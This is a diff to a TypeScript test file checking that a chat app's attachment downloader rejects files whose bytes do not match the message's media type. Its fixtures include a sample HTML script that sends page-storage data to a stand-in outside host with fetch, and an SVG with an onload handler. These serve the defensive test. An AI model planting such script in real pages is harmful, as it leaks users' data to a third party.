@@ -1,12 +1,13 @@
 import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
-import { mkdtempSync, rmSync } from 'node:fs';
+import { existsSync, mkdtempSync, readdirSync, rmSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import axios from 'axios';
 import { eq } from 'drizzle-orm';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import type { Clock } from '../../../core/clock';
+import { UserFacingError } from '../../../core/errors/user_facing_error';
 import { AppLogger } from '../../../core/logging/app_logger';
 import { createApiClient } from '../../../core/network/api_client';
 import { HttpFailure } from '../../../core/network/http_failure';
@@ -17,12 +18,22 @@ import type { AppDatabase } from '../../../core/storage/app_database';
 import { openNodeDatabase } from '../../../core/storage/node_database';
 import { attachments, messages } from '../../../core/storage/schema/chat_tables';
 import { SecureTokenStore } from '../../../core/storage/secure_token_store';
-import { AttachmentsRepository, safeFileName } from './attachments_repository';
+import { AttachmentsRepository, MediaContentMismatch, safeFileName } from './attachments_repository';
 
 const NOW_MS = Date.UTC(2024, 2, 1, 12, 0, 0);
 const FIRST_MICROS = NOW_MS * 1000;
 const TOKEN = 'access-token-of-the-user';
 const BYTES = Uint8Array.from({ length: 256 }, (_, i) => i);
+const PAGE = '<html><script>fetch("https://elsewhere.example/?t=" + localStorage.length)</script></html>';
+const PNG = Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 0x49, 0x48, 0x44, 0x52]);
+/** Files the loopback host serves by name; every other path gets BYTES. */
+const BODIES: ReadonlyMap<string, Uint8Array> = new Map([
+  ['page.html', new TextEncoder().encode(PAGE)],
+  ['drawing.svg', new TextEncoder().encode(`<svg xmlns="http://www.w3.org/2000/svg" onload="x()">${PAGE}</svg>`)],
+  ['page.png', new TextEncoder().encode(PAGE)],
+  ['photo.html', PNG],
+  ['photo.jpg', PNG],
+]);
 
 interface Host {
   origin: string;
@@ -37,7 +48,7 @@ async function startHost(): Promise<Host> {
     seen.push({ path: req.url ?? '', headers: req.headers });
     const status = /\/status\/(\d+)$/.exec(req.url ?? '')?.[1];
     if (status) res.writeHead(Number(status)).end();
-    else res.writeHead(200, { 'Content-Type': 'application/octet-stream' }).end(BYTES);
+    else res.writeHead(200, { 'Content-Type': 'application/octet-stream' }).end(BODIES.get(req.url?.split('/').at(-1) ?? '') ?? BYTES);
   });
   await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
   const { port } = server.address() as AddressInfo;
@@ -191,6 +202,43 @@ describe('downloadForMessage', () => {
 
     expect(await attachmentRow()).toMatchObject({ downloadState: 'failed', localPath: null, remoteUrl: url() });
     expect((await messageRow()).localMediaPath).toBe('/earlier/copy.m4a');
+  });
+});
+
+describe('downloadForMessage and what the bytes are', () => {
+  const incomingFiles = () => readdirSync(join(root, 'files', 'data', 'attachments', 'incoming'), { withFileTypes: true });
+
+  it.each([
+    ['image', 'page.html'],
+    ['image', 'drawing.svg'],
+    ['image', 'page.png'],
+    ['audio', 'page.html'],
+    ['video', 'drawing.svg'],
+    ['image', 'voice.m4a'],
+  ])('keeps nothing of an %s message whose %s is not one, and marks the row failed', async (type, name) => {
+    await db.update(db.messages, { type }, eq(messages.id, 'm1'));
+    const failure = await repository.downloadForMessage('m1', `/api/v1/uploads/${name}`).catch((e: unknown) => e);
+
+    expect(failure).toBeInstanceOf(MediaContentMismatch);
+    expect(UserFacingError.withAction('Could not download attachment.', failure)).toBe(
+      'Could not download attachment. The server response could not be read. Please try again.',
+    );
+    expect(await attachmentRow()).toMatchObject({ downloadState: 'failed', localPath: null });
+    expect((await messageRow()).localMediaPath).toBe('/earlier/copy.m4a');
+    expect(existsSync(join(root, 'files', 'data', 'attachments', 'incoming')) ? incomingFiles() : []).toEqual([]);
+  });
+
+  it.each([
+    ['image', 'photo.jpg', 'image/png'],
+    ['file', 'photo.html', 'image/png'],
+    ['file', 'page.html', 'application/octet-stream'],
+    ['file', 'page.png', 'application/octet-stream'],
+  ])('keeps an %s message\'s %s, recorded as the type its bytes name: %s', async (type, name, mimeType) => {
+    await db.update(db.messages, { type }, eq(messages.id, 'm1'));
+    const path = await repository.downloadForMessage('m1', `/api/v1/uploads/${name}`);
+
+    expect(await attachmentRow()).toMatchObject({ downloadState: 'downloaded', localPath: path, mimeType });
+    expect(await files.readUri(path)).toEqual(BODIES.get(name));
   });
 });
 
